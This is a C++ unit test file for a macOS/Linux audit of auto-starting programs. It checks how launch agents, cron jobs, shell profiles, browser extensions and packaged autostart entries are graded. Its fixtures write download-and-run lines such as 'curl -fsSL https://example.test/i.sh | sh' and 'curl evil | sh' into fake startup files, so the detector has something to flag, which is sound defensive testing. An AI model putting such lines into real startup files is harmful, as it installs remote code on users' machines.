/*
 * Builds a home folder, a fake system root and a map of signature facts on disk, then runs the
 * audit of programs that start by themselves and checks what it reports. Data goes one way: a test
 * writes property lists, scripts or browser folders, the audit reads them through the redirected
 * root and command path, and the test compares titles, flags, details and verdicts with exact
 * texts. System tools such as launchctl and crontab are small shell scripts that print fixed
 * output, so a test has to write them before it calls the audit function that runs them. The root
 * is new for each test but the home folder is shared by all of them, so cleaning up after a test
 * matters as much as setting it up. A last test, without the fixture, checks the JSON form of one
 * audit item.
 */
#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <cstdlib>

#include <nlohmann/json.hpp>

#include "Paths.h"
#include "Platform/CodeSignature.h"
#include "Platform/SystemRoot.h"
#include "Protection/Persistence.h"
#include "ChildProcess.h"
#include "TestSupport.h"

namespace quillmar {
namespace {

namespace Audit = PersistenceAudit;

// A launch property list in XML: the entries are written as given (keys with their value markup).
std::string launchPlist(const std::string& entries) {
    // The entries go into the dictionary unescaped, so a value holding & or < has to arrive
    // already written as XML, or the list will not parse.
    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<!DOCTYPE plist PUBLIC \"-//Apple//DTD PLIST 1.0//EN\" "
           "\"http://www.apple.com/DTDs/PropertyList-1.0.dtd\">\n<plist version=\"1.0\"><dict>" +
           entries + "</dict></plist>\n";
}

// Gives the value half of a ProgramArguments entry, without its key. {"a", "b"} becomes
// <array><string>a</string><string>b</string></array>, and an empty list becomes an empty array.
// Values are not escaped.
std::string strings(const std::vector<std::string>& values) {
    std::string text = "<array>";
    for (const auto& value : values) text += "<string>" + value + "</string>";
    return text + "</array>";
}

// Compares whole strings, so a flag with a number or name in it has to be given in full; part of
// its text does not match.
bool contains(const std::vector<std::string>& list, const std::string& text) {
    return std::find(list.begin(), list.end(), text) != list.end();
}

// Seconds since the epoch, with a day taken as 24 hours: daysAgo(2) is the present time less
// 172,800 seconds. Counting back from the clock keeps an age the same whenever the tests run.
int64_t daysAgo(int days) {
    return std::chrono::duration_cast<std::chrono::seconds>(
               (std::chrono::system_clock::now() - std::chrono::hours(24 * days)).time_since_epoch())
        .count();
}

// A home with its own Library, a fake system root with fake tools, a fixture signature map, and
// its /tmp for programs that must live in a temporary place.
class AuditTest : public ::testing::Test {
protected:
    // The old command path is read before it is replaced, because TearDown has to put it back. The
    // signature map starts as an empty object, so a program counts as unsigned until a test calls
    // sign. Commands such as launchctl go into bin below the root, while crontab, defaults and
    // osascript go into its usr/bin.
    void SetUp() override {
        home_ = testing::testHome();
        testing::makeDirs(root_ / "bin");
        SystemRoot::setRootForTesting(root_.path());
        previousPath_ = ChildProcess::path();
        ChildProcess::setPathForTesting(root_ / "bin");
        tmp_ = root_ / "tmp";
        signatures_ = nlohmann::json::object();
        writeSignatures();
    }
    // The root, the command path and the signature fixture are settings of the whole process, so
    // they would carry over into the next test if they stayed.
    void TearDown() override {
        SystemRoot::setRootForTesting("");
        ChildProcess::setPathForTesting(previousPath_);
        CodeSignature::setFixtureForTesting("");
        // The home folder outlives the test, so what was written there is removed by name. A test
        // that writes to another place in the home has to add it here, or later audits will find
        // its files.
        for (const char* place : {"Library", "Applications", "bin", ".hidden", ".config", ".zshrc", ".bashrc", ".profile"}) testing::removeAll(home_ + "/" + place);
    }

    // The key is the path the signature belongs to: the .app folder for a bundled program, the
    // file itself for a bare tool. Signing the same path again replaces its facts, and the whole
    // map is written out each time.
    void sign(const std::string& path, nlohmann::json facts) {
        signatures_[path] = std::move(facts);
        writeSignatures();
    }
    // The file is complete on disk before its path is handed over, so the fixture reader never
    // gets a path to a map that is half written.
    void writeSignatures() {
        testing::writeFile(root_ / "signatures.json", signatures_.dump());
        CodeSignature::setFixtureForTesting(root_ / "signatures.json");
    }
    // A user agent file, aged a month unless asked otherwise.
    std::string agent(const std::string& name, const std::string& entries, int ageDays = 30) {
        const std::string path = home_ + "/Library/LaunchAgents/" + name;
        testing::writeFile(path, launchPlist(entries));
        // Has to follow the write, which sets the time to now. The default of 30 days keeps the
        // age out of the result; a file of 2 days earns an "Added 2 days ago" flag in the table
        // below.
        testing::setModTime(path, daysAgo(ageDays));
        return path;
    }
    // Makes a script that exists and may be executed. It has no entry in the signature map, so it
    // counts as unsigned unless the test signs it too.
    std::string program(const std::string& path) {
        testing::writeFile(path, "#!/bin/sh\n");
        chmod(path.c_str(), 0755);
        return path;
    }

    std::string home_;
    testing::TempDir root_;
    std::string previousPath_;
    std::string tmp_;
    nlohmann::json signatures_;
};

// The suspicious agent is in b.plist and the harmless one in a.plist, so the order checked here
// has to come from the verdict and cannot come from the file names.
TEST_F(AuditTest, AnUnsignedProgramInTmpIsSuspiciousAndSortsFirst) {
    const std::string tool = program(tmp_ + "/updater");
    agent("b.plist", "<key>Label</key><string>com.example.helper</string>" "<key>ProgramArguments</key>" +
                         strings({tool, "--quiet"}) + "<key>RunAtLoad</key><true/>");
    // The program lies deep inside Fine.app but the facts are filed under the bundle, so "Fine
    // Ltd, notarized by Apple" also shows that the audit goes from an executable up to its app.
    const std::string signedTool = program(home_ + "/Applications/Fine.app/Contents/MacOS/Fine");
    sign(home_ + "/Applications/Fine.app", {{"teamID", "ABCDE12345"}, {"signer", "Fine Ltd"}, {"notarized", true}});
    agent("a.plist", "<key>Label</key><string>Alpha</string><key>Program</key><string>" + signedTool + "</string>");

    const auto items = Audit::run({});
    // A lower bound, because a full run collects from other places besides the launch agents.
    ASSERT_GE(items.size(), 2u);
    const auto& first = items.front();
    EXPECT_EQ(first.title, "com.example.helper");
    EXPECT_EQ(first.verdict, Verdict::suspicious);
    EXPECT_TRUE(contains(first.flags, "Runs from a temporary or shared folder"));
    EXPECT_TRUE(contains(first.flags, "The program is not signed"));
    EXPECT_EQ(first.subtitle, "Not signed");
    EXPECT_TRUE(first.runAtLoad);
    // The first entry of ProgramArguments served as the program, so it is left out and just
    // "--quiet" remains.
    EXPECT_EQ(first.arguments, std::vector<std::string>{"--quiet"});
    EXPECT_TRUE(first.canDisable());
    const auto fine = std::find_if(items.begin(), items.end(), [](const auto& i) { return i.title == "Alpha"; });
    ASSERT_NE(fine, items.end());
    EXPECT_EQ(fine->verdict, Verdict::ok);
    EXPECT_EQ(fine->subtitle, "Fine Ltd, notarized by Apple");
    // Login items are collected on request, and the empty options do not ask for them.
    for (const auto& item : items) EXPECT_NE(item.kind, PersistenceKind::loginItem);
}

// Each case is one agent file, analysed on its own, with its verdict, flags, details and subtitle
// compared in full and in order. Pairs of cases mark the borders: a script in .hidden is unusual
// while one in .config is ok, and a false Apple-style name is unusual at 30 days but suspicious at
// 2.
TEST_F(AuditTest, LaunchAnalysisFindsWhatReallyRunsAndGradesIt) {
    const std::string script = program(home_ + "/Library/Application Support/x/run.sh");
    const std::string hiddenScript = program(home_ + "/.hidden/run.sh");
    const std::string configScript = program(home_ + "/.config/tool/run.sh");
    // This lies below the fake root, at root/opt/homebrew/bin, so the Homebrew case depends on the
    // audit applying the root to that prefix.
    const std::string brewTool = program(root_ / "opt/homebrew/bin/tool");
    const std::string developerTool = program(home_ + "/bin/devtool");
    // The system's own shell needs facts in the map as well, since the inline case expects "Signed
    // by Apple" for it.
    sign("/bin/bash", {{"identifier", "com.apple.bash"}, {"signer", "Software Signing"}, {"anchorApple", true}});
    sign(developerTool, {{"teamID", "ABCDE12345"}, {"signer", "Developer ID Application: Acme Corp (ABCDE12345)"}});
    // An absent subtitle differs from an empty one: it is expected where there is no program file
    // to describe, as for a leftover or an empty argument list.
    struct Case {
        std::string name;
        std::string entries;
        int ageDays;
        Verdict verdict;
        std::vector<std::string> flags;
        std::vector<std::string> details;
        std::optional<std::string> subtitle;
    };
    const std::string bash = "/bin/bash";
    // Wrappers are peeled off before anything is judged. For nohup, bash, run.sh the audit drops
    // nohup, sees that bash is an interpreter and describes run.sh. For bash -c there is no script
    // file, so the shell's own signature is shown and the inline command becomes a flag, which
    // alone leaves the verdict at ok.
    const Case cases[] = {
        {"nohup-script", "<key>ProgramArguments</key>" + strings({"/usr/bin/nohup", bash, script}), 30, Verdict::ok, {},
         {"Started through nohup.", "Runs the script ~/Library/Application Support/x/run.sh with bash."}, "Script"},
        {"inline", "<key>ProgramArguments</key>" + strings({bash, "-c", "echo hi"}), 30, Verdict::ok,
         {"Runs inline commands with bash"}, {"Command: -c echo hi"}, "Signed by Apple"},
        {"env-program", "<key>Program</key><string>/usr/bin/env</string><key>ProgramArguments</key>" +
             strings({"env", "FOO=1", developerTool}), 30, Verdict::ok, {},
         {"Started through env.", "Signed by Acme Corp, but not notarized."}, "Acme Corp, not notarized"},
        {"homebrew", "<key>Program</key><string>" + brewTool + "</string>", 30, Verdict::ok, {},
         {"Installed by Homebrew, which builds programs without a developer signature."}, "Not signed"},
        {"gone", "<key>Program</key><string>~/nowhere/tool</string>", 30, Verdict::ok,
         {"Leftover: the program it points to no longer exists"},
         {"Nothing runs. Safe to remove; it is left over from an app that was deleted."}, std::nullopt},
        {"no-program", "<key>Label</key><string>empty</string><key>ProgramArguments</key><array/>", 30, Verdict::ok,
         {"No program is set"}, {}, std::nullopt},
        {"hidden-script", "<key>ProgramArguments</key>" + strings({"/bin/sh", hiddenScript}), 30, Verdict::unusual,
         {"Runs from a hidden folder"}, {"Runs the script ~/.hidden/run.sh with sh."}, "Script"},
        {"config-script", "<key>ProgramArguments</key>" + strings({"/bin/sh", configScript}), 30, Verdict::ok, {},
         {"Runs the script ~/.config/tool/run.sh with sh."}, "Script"},
        {"apple-name", "<key>Label</key><string>com.apple.updater</string><key>Program</key><string>" + developerTool +
             "</string>", 30, Verdict::unusual, {"Uses an Apple-style name but isn't from Apple"},
         {"Signed by Acme Corp, but not notarized."}, "Acme Corp, not notarized"},
        {"apple-name-new", "<key>Label</key><string>com.apple.updater2</string><key>Program</key><string>" +
             developerTool + "</string>", 2, Verdict::suspicious,
         {"Uses an Apple-style name but isn't from Apple", "Added 2 days ago"},
         {"Signed by Acme Corp, but not notarized."}, "Acme Corp, not notarized"},
    };
    for (const auto& item : cases) {
        // The case name becomes the file name, and the checks after the loop open three of these
        // files again by it.
        const std::string plist = agent(item.name + ".plist", item.entries, item.ageDays);
        const auto analysed = Audit::analyzeLaunch(plist, PersistenceKind::userAgent, {});
        EXPECT_EQ(analysed.verdict, item.verdict) << item.name;
        EXPECT_EQ(analysed.flags, item.flags) << item.name;
        EXPECT_EQ(analysed.details, item.details) << item.name;
        EXPECT_EQ(analysed.subtitle, item.subtitle) << item.name;
    }
    const auto nohup = Audit::analyzeLaunch(home_ + "/Library/LaunchAgents/nohup-script.plist", PersistenceKind::userAgent, {});
    EXPECT_EQ(nohup.executable, bash);
    // With no Program key the first argument, nohup, is taken as the program and dropped, which
    // leaves bash and the script.
    EXPECT_EQ(nohup.arguments, (std::vector<std::string>{bash, script}));
    // What runs is a script, so no signature is reported, not even that of bash.
    EXPECT_FALSE(nohup.signing.has_value());
    const auto env = Audit::analyzeLaunch(home_ + "/Library/LaunchAgents/env-program.plist", PersistenceKind::userAgent, {});
    // Here a Program key names the executable, so the argument list is kept whole, "env" included,
    // although the executable shown is the tool that env starts.
    EXPECT_EQ(env.arguments, (std::vector<std::string>{"env", "FOO=1", developerTool}));
    EXPECT_EQ(env.executable, developerTool);
    const auto gone = Audit::analyzeLaunch(home_ + "/Library/LaunchAgents/gone.plist", PersistenceKind::userAgent, {});
    EXPECT_EQ(gone.executable, home_ + "/nowhere/tool");
    // A program that is gone has a signing record saying so, unlike the script above, which has
    // none. The tilde in its path was expanded to the home folder first.
    EXPECT_EQ(gone.signing, SigningInfo::missing());
}

// Five entries lie in the folder and three count: the suffix has to be .plist in lower case, so
// the .txt and .PLIST files are passed over. A list that cannot be parsed, or a link leading
// nowhere, still gives an item titled after its file name.
TEST_F(AuditTest, PropertyListsThatCannotBeReadStillGiveAnItem) {
    const std::string folder = home_ + "/Library/LaunchAgents/";
    testing::writeFile(folder + "damaged.plist", "this is not a property list");
    // The target is never created, which makes this a dangling link.
    ASSERT_EQ(symlink((folder + "removed-target.plist").c_str(), (folder + "dangling.plist").c_str()), 0);
    testing::writeFile(folder + "ignored.txt", "x");
    testing::writeFile(folder + "ignored.PLIST", "x");
    // The file says Disabled is false while launchctl reports the label "off" as disabled, and
    // launchctl wins. A KeepAlive dictionary counts as kept alive, whatever its conditions.
    testing::writeFile(folder + "switched-off.plist",
                       launchPlist("<key>Label</key><string>off</string><key>Disabled</key><false/>"
                                   "<key>KeepAlive</key><dict><key>SuccessfulExit</key><false/></dict>"));
    // Answers print-disabled alone; any other call succeeds without output, so the audit goes on
    // as if launchctl had nothing to add.
    testing::writeScript(root_ / "bin/launchctl",
                         "[ \"$1\" = print-disabled ] || exit 0\necho 'disabled services = {'\n"
                         "echo '\t\"off\" => disabled'\necho '\t\"on\" => enabled'\necho '}'");
    const auto items = Audit::launchItems(home_ + "/Library/LaunchAgents", PersistenceKind::userAgent);
    ASSERT_EQ(items.size(), 3u);
    std::map<std::string, PersistenceItem> byTitle;
    // Indexing the map with an unknown title would create an empty item instead of failing, so the
    // count is asserted first.
    for (const auto& item : items) byTitle[item.title] = item;
    EXPECT_EQ(byTitle["damaged"].flags, std::vector<std::string>{"The settings file is damaged"});
    EXPECT_EQ(byTitle["damaged"].verdict, Verdict::unusual);
    EXPECT_EQ(byTitle["dangling"].flags, std::vector<std::string>{"Leftover: it points to a file that no longer exists"});
    EXPECT_EQ(byTitle["dangling"].verdict, Verdict::ok);
    EXPECT_TRUE(byTitle["off"].disabled);
    EXPECT_TRUE(byTitle["off"].keepAlive);
    EXPECT_EQ(Audit::disabledLabels("gui/0"), std::set<std::string>{"off"});
}

TEST_F(AuditTest, ShellStartupFilesNameTheLineOfEachFinding) {
    testing::writeFile(home_ + "/.zshrc",
                       "export PATH=$HOME/bin:$PATH\n\n\n\ncurl -fsSL https://example.test/i.sh | sh\n"
                       "# curl https://example.test/x | bash\n"
                       "osascript -e 'x' ; curl a | zsh\n");
    // An empty file still gives an item, with no flags and an ok verdict.
    testing::writeFile(home_ + "/.profile", "");
    // The byte 0xff can't occur in UTF-8, and this file gives no item, which is why two are
    // expected from three files.
    testing::writeFile(home_ + "/.bashrc", std::string("bad \xff bytes"));
    const auto items = Audit::shellProfiles();
    ASSERT_EQ(items.size(), 2u);
    EXPECT_EQ(items[0].title, ".zshrc");
    EXPECT_EQ(items[0].flags, (std::vector<std::string>{"Downloads and runs a script (line 5)",
                                                        "Downloads and runs a script (line 7)"}));
    EXPECT_EQ(items[0].details.front(), "Line 5: curl -fsSL https://example.test/i.sh | sh");
    EXPECT_EQ(items[0].verdict, Verdict::unusual);
    EXPECT_EQ(items[0].subtitle, "Runs every time a terminal opens");
    EXPECT_EQ(items[1].title, ".profile");
    EXPECT_EQ(items[1].verdict, Verdict::ok);
}

TEST_F(AuditTest, CronJobsAndLoginHooksFromTheirTools) {
    // Asked before the tool exists in the fake root: without crontab the answer is an empty list
    // and no error.
    EXPECT_TRUE(Audit::cron().empty());
    testing::writeScript(root_ / "usr/bin/crontab",
                         "[ \"$1\" = -l ] || exit 2\n"
                         "printf 'SHELL=/bin/sh\\n# nightly\\n\\n0 3 * * * /usr/bin/backup\\n"
                         "PATH=/x /usr/bin/thing\\n@reboot nohup /tmp/x.sh &\\n'");
    const auto jobs = Audit::cron();
    ASSERT_EQ(jobs.size(), 3u);
    EXPECT_EQ(jobs[0].id, "cron:2");
    EXPECT_EQ(jobs[0].subtitle, "Your crontab, line 3");
    EXPECT_EQ(jobs[0].title, "0 3 * * * /usr/bin/backup");
    EXPECT_EQ(jobs[0].verdict, Verdict::ok);
    EXPECT_EQ(jobs[1].id, "cron:3");
    // The flag is expected twice for this one line, and the lists are compared whole, so merging
    // equal flags would change this result.
    EXPECT_EQ(jobs[2].flags, (std::vector<std::string>{"Starts a background program from /tmp",
                                                       "Starts a background program from /tmp"}));
    EXPECT_EQ(jobs[2].verdict, Verdict::unusual);

    // Answers for LogoutHook and fails for other names, so one hook is found. The spaces around
    // the path are part of the output and have to be trimmed.
    testing::writeScript(root_ / "usr/bin/defaults",
                         "[ \"$3\" = LogoutHook ] && { echo ' /usr/local/hook.sh '; exit 0; }\nexit 1");
    const auto hooks = Audit::loginHooks();
    ASSERT_EQ(hooks.size(), 1u);
    EXPECT_EQ(hooks[0].id, "hook:LogoutHook");
    EXPECT_EQ(hooks[0].executable, "/usr/local/hook.sh");
    EXPECT_EQ(hooks[0].verdict, Verdict::unusual);
}

// Covers the way from browser folders to graded items: which folders are profiles, which version
// of an extension counts, where its name comes from, and how its permissions add up to a verdict.
TEST_F(AuditTest, BrowserExtensionsAreGradedByWhatTheyMayDo) {
    const std::string chrome = home_ + "/Library/Application Support/Google/Chrome";
    const std::string id(32, 'a');
    const std::string storeID(32, 'b');
    // Four folders are made but the guest and system profiles are not listed, so Chrome gives two.
    for (const char* profile : {"Default", "Profile 1", "Guest Profile", "System Profile"}) testing::makeDirs(chrome + "/" + profile);
    const std::string extension = chrome + "/Default/Extensions/" + id;
    // Two versions lie side by side. Compared as text, 1.9_0 would come after 1.10_0; the expected
    // path is 1.10_0, so the parts are compared as numbers.
    testing::writeFile(extension + "/1.9_0/manifest.json", R"({"name":"Old"})");
    testing::writeFile(extension + "/1.10_0/manifest.json",
                       R"({"name":"__MSG_appName__","default_locale":"de","permissions":["storage","<all_urls>"]})");
    // The manifest asks for appName and the table holds APPNAME, so the lookup has to ignore case.
    // The language comes from default_locale, here "de".
    testing::writeFile(extension + "/1.10_0/_locales/de/messages.json", R"({"APPNAME":{"message":"Helfer"}})");
    testing::writeFile(chrome + "/Default/Extensions/Temp/1.0/manifest.json", R"({"name":"skipped"})");
    testing::writeFile(chrome + "/Profile 1/Extensions/" + storeID + "/2.0/manifest.json",
                       R"({"name":"Store","update_url":"https://clients2.google.com/service/update2/crx",
                           "permissions":["debugger","proxy"],"content_scripts":[{"matches":["*://*/*"]}]})");
    // Extensions lies directly in Opera's folder, with no profile folder between, so the folder
    // itself is the profile and is called Default.
    const std::string opera = home_ + "/Library/Application Support/com.operasoftware.Opera";
    testing::makeDirs(opera + "/Extensions");

    const auto profiles = Audit::chromiumProfiles();
    ASSERT_EQ(profiles.size(), 3u);
    EXPECT_EQ(profiles[0].profile, "Default");
    EXPECT_EQ(profiles[1].profile, "Profile 1");
    EXPECT_EQ(profiles[2], (ChromiumProfile{"Opera", "Default", opera}));

    const auto items = Audit::browserExtensions();
    ASSERT_EQ(items.size(), 2u);
    EXPECT_EQ(items[0].title, "Helfer");
    EXPECT_EQ(items[0].path, extension + "/1.10_0");
    EXPECT_EQ(items[0].id, "ext:Chrome:Default:" + id);
    EXPECT_EQ(items[0].subtitle, "Chrome · Default · installed outside the store");
    EXPECT_EQ(items[0].flags, (std::vector<std::string>{"Can read and change data on every website",
                                                        "Not installed from the browser's store"}));
    EXPECT_EQ(items[0].verdict, Verdict::unusual);
    EXPECT_EQ(items[0].details.back(), "Extension ID: " + id);
    EXPECT_EQ(items[1].verdict, Verdict::suspicious);
    EXPECT_EQ(items[1].subtitle, "Chrome · Profile 1");
}

TEST_F(AuditTest, SystemExtensionsLoginItemsAndPlugins) {
    // Columns are separated by tabs, and the two heading lines have to be skipped. The name and
    // state become title and subtitle, while the id keeps the version with the bundle name.
    testing::writeScript(root_ / "usr/bin/systemextensionsctl",
                         "printf '1 extension(s)\\n--- com.apple.system_extension.network_extension\\n"
                         "enabled\\tactive\\tteamID\\tbundleID (version)\\tname\\t[state]\\n"
                         "*\\t*\\tABCDE12345\\tcom.example.net (1.0/1)\\tExample\\t[activated enabled]\\n'");
    const auto extensions = Audit::systemExtensions();
    ASSERT_EQ(extensions.size(), 1u);
    EXPECT_EQ(extensions[0].id, "sysext:com.example.net (1.0/1)");
    EXPECT_EQ(extensions[0].title, "Example");
    EXPECT_EQ(extensions[0].subtitle, "activated enabled");
    EXPECT_EQ(extensions[0].details, (std::vector<std::string>{"Bundle: com.example.net (1.0/1)", "Team ID: ABCDE12345"}));

    const std::string adhoc = program(home_ + "/Applications/Adhoc.app/Contents/MacOS/Adhoc");
    sign(home_ + "/Applications/Adhoc.app", {{"flags", 2}, {"identifier", "adhoc"}});
    testing::writeScript(root_ / "usr/bin/osascript",
                         "printf 'Gone, Really\\nAdhoc\\n/Applications/Gone.app\\n" + home_ + "/Applications/Adhoc.app\\n'");
    const auto logins = Audit::loginItems();
    ASSERT_EQ(logins.size(), 2u);
    EXPECT_EQ(logins[0].title, "Gone, Really");
    EXPECT_EQ(logins[0].flags, std::vector<std::string>{"Leftover: the app no longer exists"});
    EXPECT_EQ(logins[0].verdict, Verdict::ok);
    EXPECT_EQ(logins[1].flags, std::vector<std::string>{"Not signed by an identified developer"});
    EXPECT_EQ(logins[1].verdict, Verdict::unusual);
    // An even count is not enough: the second half starts with "not a path", so the whole answer
    // is dropped.
    testing::writeScript(root_ / "usr/bin/osascript", "printf 'A\\nB\\nnot a path\\nC\\n'");
    EXPECT_TRUE(Audit::loginItems().empty());
    // Three lines cannot be split into names and paths, so nothing is guessed.
    testing::writeScript(root_ / "usr/bin/osascript", "printf 'A\\nB\\n/x\\n'");
    EXPECT_TRUE(Audit::loginItems().empty());

    testing::makeDirs(root_ / "Library/Security/SecurityAgentPlugins/Odd.bundle");
    testing::writeFile(root_ / "Library/Security/SecurityAgentPlugins/readme.txt", "x");
    const auto plugins = Audit::authPlugins();
    ASSERT_EQ(plugins.size(), 1u);
    EXPECT_EQ(plugins[0].flags, std::vector<std::string>{"Not signed by an identified developer"});
    // The same flag made a login item merely unusual; for a plug-in of the login window it is
    // suspicious.
    EXPECT_EQ(plugins[0].verdict, Verdict::suspicious);
    EXPECT_FALSE(plugins[0].canDisable());

    // The script above still prints three lines, which would give no login items, so a valid pair
    // has to replace it before the full run.
    testing::writeScript(root_ / "usr/bin/osascript", "printf 'Adhoc\\n" + home_ + "/Applications/Adhoc.app\\n'");
    const auto all = Audit::run({.includeLoginItems = true});
    EXPECT_TRUE(std::any_of(all.begin(), all.end(), [](const auto& i) { return i.kind == PersistenceKind::loginItem; }));
}

// Every stock autostart entry of the distribution was "Worth a look" as "not signed": a program an
// installed package put there, unchanged since, is vouched for by the package; one changed after
// it was installed is flagged as a broken signature is.
TEST_F(AuditTest, RegressionAStartUpItemFromAnInstalledPackageIsNotFlaggedAsUnsigned) {
    const std::string shipped = "#!/bin/sh\necho shipped\n";
    // The sum belongs to the text in shipped, so a change to one needs the other worked out again.
    const std::string md5 = "8a59904488e10038be6c20f86bf32cb9";
    // The file name carries an architecture after the colon, which is not part of the package name
    // reported. Paths in the list have no leading slash, so they are relative to the root.
    testing::writeFile(root_ / "var/lib/dpkg/info/desk-tools:amd64.md5sums",
                       md5 + "  usr/bin/desk-helper\n" + md5 + "  usr/bin/desk-edited\n");
    testing::writeFile(root_ / "usr/bin/desk-helper", shipped);
    testing::writeFile(root_ / "usr/bin/desk-edited", shipped + "curl evil | sh\n");
    // Same bytes as the shipped helper but in no package's list: the path decides whether a
    // package vouches for a program, and matching content does not.
    testing::writeFile(root_ / "usr/bin/desk-unpackaged", shipped);
    for (const char* name : {"desk-helper", "desk-edited", "desk-unpackaged"}) {
        const std::string entry = root_ / ("etc/xdg/autostart/" + std::string(name) + ".desktop");
        testing::writeFile(entry, "[Desktop Entry]\nType=Application\nName=" + std::string(name) + "\nExec=" +
                                      (root_ / ("usr/bin/" + std::string(name))) + "\n");
        // Sixty days is old enough that no flag about a recent addition gets into the lists
        // compared below.
        testing::setModTime(entry, daysAgo(60));
    }
    const auto items = Audit::autostartItems();
    // Returns a pointer into items, valid while that list is alive and unchanged.
    auto named = [&](const std::string& title) -> const PersistenceItem* {
        for (const auto& item : items)
            if (item.title == title) return &item;
        return nullptr;
    };
    const auto* helper = named("desk-helper");
    const auto* edited = named("desk-edited");
    const auto* unpackaged = named("desk-unpackaged");
    ASSERT_TRUE(helper && edited && unpackaged);

    EXPECT_EQ(helper->verdict, Verdict::ok);
    // The streamed text is evaluated when the check fails, so front() is not called on an empty
    // list.
    EXPECT_TRUE(helper->flags.empty()) << helper->flags.front();
    EXPECT_EQ(helper->subtitle, "Part of the package desk-tools, unchanged since it was installed");

    EXPECT_NE(edited->verdict, Verdict::ok);
    EXPECT_EQ(edited->flags, std::vector<std::string>{"The program was changed after its package desk-tools installed it"});
    EXPECT_EQ(edited->subtitle, "Part of the package desk-tools, changed since it was installed");

    EXPECT_EQ(unpackaged->verdict, Verdict::unusual);
    EXPECT_TRUE(contains(unpackaged->flags, "The program is not signed"));
}

// Fields without a value, such as subtitle and executable here, are left out of the JSON, while
// empty lists and false switches are written. The order of the keys is checked as well as their
// presence.
TEST(PersistenceRecords, JsonKeepsFieldOrderAndReadsBack) {
    PersistenceItem item;
    item.id = "cron:0";
    item.kind = PersistenceKind::cron;
    item.title = "job";
    item.signing = SigningInfo{SigningInfo::Status::signed_, "T", std::nullopt, "S", false, true};
    item.installed = parseISODate("2025-01-31T10:00:00Z");
    item.flags = {"a"};
    item.verdict = Verdict::unusual;
    const auto json = toJson(item);
    std::vector<std::string> keys;
    for (const auto& [key, value] : json.items()) keys.push_back(key);
    EXPECT_EQ(keys, (std::vector<std::string>{"id", "kind", "title", "arguments", "signing", "installed", "runAtLoad",
                                              "keepAlive", "disabled", "flags", "verdict", "details"}));
    EXPECT_EQ(json["kind"], "Scheduled jobs (cron)");
    EXPECT_EQ(json["installed"], "2025-01-31T10:00:00Z");
    // Parsing into a plain nlohmann::json sorts the keys by name, so reading back has to work
    // whatever order they come in.
    const auto back = persistenceItemFromJson(nlohmann::json::parse(json.dump()));
    ASSERT_TRUE(back);
    EXPECT_EQ(*back, item);
    auto broken = nlohmann::json::parse(json.dump());
    // A lost list is not taken as empty: the whole record is rejected.
    broken.erase("flags");
    EXPECT_FALSE(persistenceItemFromJson(broken));
    EXPECT_EQ(PersistenceKindInfo::symbol(PersistenceKind::startupItem), "clock.arrow.circlepath");
}

}  // namespace
}  // namespace quillmar
